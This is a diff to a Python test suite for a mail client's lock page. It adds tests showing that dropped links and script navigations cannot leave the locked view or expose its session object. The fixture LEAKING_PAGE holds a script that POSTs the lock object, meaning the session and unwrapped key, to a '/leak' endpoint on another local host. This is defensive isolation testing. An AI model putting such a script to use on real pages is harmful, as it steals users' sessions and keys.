@@ -3,10 +3,12 @@ leads back to a mail view without the account's password. Signing out of a lock 
 the next account's lock page or to the plain sign-in form; an add-account page gives way to the
 lock; quitting, a log-out's SIGTERM and a new start keep the lock."""
 
+import json
 import os
 
-from driver import wait_until
-from fixtures import MirelTestCase, account_session, save_accounts_by_sign_in
+from driver import SERVICE_ORIGIN, wait_until
+from fixtures import HttpServer, MirelTestCase, account_session, save_accounts_by_sign_in
+from windowing import DragSource
 
 # The sign-in card as the page shows it: its eyebrow, the address it holds and whether the
 # address field is hidden; a locked card names the locked account.
@@ -162,6 +164,59 @@ class TraySignOutWhileLockedTests(LockTestCase):
         self.assertFalse(app.window()["visible"])
         self.assertEqual(self.mail_mounts(), mounts)
         self.assertEqual(self.accounts(app), [])
+
+
+# A page of another site that sends whatever lock object it finds to its own server.
+LEAKING_PAGE = """<!doctype html><title>elsewhere</title><script>
+fetch('/leak', {method: 'POST', body: JSON.stringify(window.__MIREL_LOCK__ || null)});
+</script>"""
+LOCK_PAGE = "mirel://app/index.html"
+
+
+class LockPageIsolationTests(LockTestCase):
+    """Nothing but the program's own page loads in the locked sign-in view, and the lock object
+    (the session and the unwrapped key) reaches no other page."""
+
+    def setUp(self):
+        super().setUp()
+        self.app = self.start_signed_in(["alice"])
+        self.lock(self.app)
+        self.app.window_action("present")
+        wait_until(lambda: self.app.window()["visible"], message="the window to come back")
+        # Another host, which the mail view would open in the default browser.
+        self.elsewhere = HttpServer(LEAKING_PAGE.encode(), content_type="text/html", host="127.0.0.2")
+        self.addCleanup(self.elsewhere.stop)
+        self.other_page = "http://127.0.0.2:%d/page" % self.elsewhere.port
+
+    def assert_lock_page_stays(self):
+        self.assertEqual(self.app.views(), [{"label": "auth", "address": LOCK_PAGE}])
+        self.assertEqual(self.card(self.app), locked_card("alice"))
+        self.assertEqual(self.app.eval("auth", "return window.__MIREL_LOCK__.username"), "alice")
+        self.assertEqual(self.elsewhere.requests, [])
+
+    def test_dropped_links_neither_load_nor_reach_the_lock_object(self):
+        window = self.app.window()
+        target = (window["x"] + window["width"] / 2, window["y"] + window["height"] / 2)
+        pointer = self.open_pointer()
+        # The service's own mail page, dropped on the lock page, would open the locked session.
+        DragSource(self.session, SERVICE_ORIGIN + "/inbox.html").drop_on(pointer, *target)
+        # A page of another site opens in the default browser, as a link in the mail would; by
+        # then the first drop has been decided too.
+        DragSource(self.session, self.other_page).drop_on(pointer, *target)
+        wait_until(lambda: self.opened() == [self.other_page], message="the dropped page to open outside")
+        self.assert_lock_page_stays()
+
+    def test_the_pages_scripts_cannot_leave_the_lock_page(self):
+        for address in (SERVICE_ORIGIN + "/inbox.html", "data:text/html,<p>made here", "about:srcdoc",
+                        self.other_page):
+            self.app.eval("auth", "setTimeout(() => { location.href = %s; }, 0); return null" % json.dumps(address))
+        # The test's script counts as the user's doing, so the other site's page opens outside
+        # (last of the addresses in their order): by then every navigation has been decided.
+        wait_until(lambda: self.opened() == [self.other_page], message="the other site to open outside")
+        self.assert_lock_page_stays()
+        # An empty page is allowed; it shares the page's own origin.
+        self.app.eval("auth", "setTimeout(() => { location.href = 'about:blank'; }, 0); return null")
+        self.app.wait_for_address("auth", lambda address: address == "about:blank", "the empty page")
 
 
 if __name__ == "__main__":
